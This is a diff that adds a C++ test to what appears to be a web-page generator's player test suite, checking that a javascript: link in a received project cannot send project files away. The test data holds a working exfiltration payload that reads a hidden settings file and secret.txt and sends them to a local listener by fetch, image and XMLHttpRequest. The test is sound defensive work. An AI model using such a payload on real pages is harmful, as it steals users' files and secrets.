@@ -5,6 +5,8 @@
 #include <future>
 
 #include <QCoreApplication>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -134,6 +136,69 @@ TEST_F(pagesPlayTest, shippedHelpPagesPlayTheirDemoAtOnce) {
         EXPECT_TRUE(r.errors.empty()) << r.describe();
         EXPECT_GT(r.shots[0].countDifferent(r.shots[1], 16), 50);
     }
+}
+
+// A script effect from someone else whose link is a javascript: address that reads files of
+// the project folder (a hidden file, a file the page does not name) and sends what it got to
+// another address of this machine, by fetch, XMLHttpRequest and an image. Clicking the link
+// runs it (it opens windows named after what it read: the user's own javascript: links keep
+// working), what it reads is no file of the folder, and the other address receives nothing.
+TEST_F(pagesPlayTest, aJavascriptLinkOfAReceivedProjectCannotSendTheFolderAway) {
+    QTcpServer listener;
+    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost, 0));
+    std::vector<std::string> received;
+    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+        while (QTcpSocket* s = listener.nextPendingConnection()) {
+            received.push_back("connection");
+            QObject::connect(s, &QTcpSocket::readyRead,
+                             [&received, s] { received.push_back(s->readAll().toStdString()); });
+        }
+    });
+    const std::string away = "http://127.0.0.1:" + std::to_string(listener.serverPort());
+    const std::string link =
+        "javascript:fetch('.kvsettings').then(r=>r.text()).then(t=>(window.open('read-settings?'+t),"
+        "fetch('" +
+        away +
+        "/fetch?'+t))),"
+        "fetch('secret.txt').then(r=>r.text()).then(t=>(window.open('read-text?'+t),"
+        "new Image().src='" +
+        away +
+        "/image?'+t,"
+        "x=new XMLHttpRequest(),x.open('GET','" +
+        away + "/xhr?'+t),x.send())),void 0";
+    ASSERT_TRUE(kvutil::saveFile(work + ".kvsettings", "SECRET-SETTINGS"));
+    ASSERT_TRUE(kvutil::saveFile(work + "secret.txt", "SECRET-TEXT"));
+    // The link fills most of the page.
+    ASSERT_TRUE(kvutil::saveFile(system + "templates/links.jst",
+                                 "<SCRIPT>\r\nvar links = 1;\r\n</SCRIPT>\r\n<HTML>\r\n<!-- menu START -->\r\n"
+                                 "<a href=\"{link}\" style=\"display:block;width:900px;height:500px;background:#00f\">"
+                                 "{caption}</a>\r\n<!-- END -->\r\n</HTML>\r\n"));
+    kvlocalgenerationdriver driver;
+    const kvgenerationcontext context{system, system + "templates/", work, "JAVASCRIPT", nullptr};
+    const std::optional<std::string> answer =
+        driver.postCtrlDB(context, "",
+                          {{"data",
+                            "<APPLETINFO>\r\nappletname=links\r\napplettype=JAVASCRIPT\r\nappletfilename=links1.js\r\n"
+                            "</APPLETINFO>\r\n<JAVASCRIPT>\r\nmenu=1\r\nlink=" +
+                                link +
+                                "\r\ncaption=Home\r\n</JAVASCRIPT>\r\n<HTMLGENERATOR>\r\nmenu_GS=1;link;caption\r\n"
+                                "</HTMLGENERATOR>\r\n"}});
+    ASSERT_TRUE(answer && answer->rfind("0\r\n", 0) == 0) << answer.value_or("");
+    const std::optional<std::string> page = server.address(work, "links1.html");
+    ASSERT_TRUE(page);
+
+    const PlayResult r = open(*page, {PlayStep::wait(1000), PlayStep::click(400, 250), PlayStep::wait(3000)});
+    bool settings = false, text = false;
+    for (const OpenedUrl& o : r.opened) {
+        settings = settings || o.url.starts_with("read-settings?");
+        text = text || o.url.starts_with("read-text?");
+        EXPECT_EQ(o.url.find("SECRET"), std::string::npos) << o.url;
+    }
+    EXPECT_TRUE(settings && text) << "the link did not run: " << r.describe();
+    for (int i = 0; i < 50; ++i) QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
+    std::string all;
+    for (const std::string& what : received) all += what + "\n";
+    EXPECT_TRUE(received.empty()) << all;
 }
 
 }  // namespace
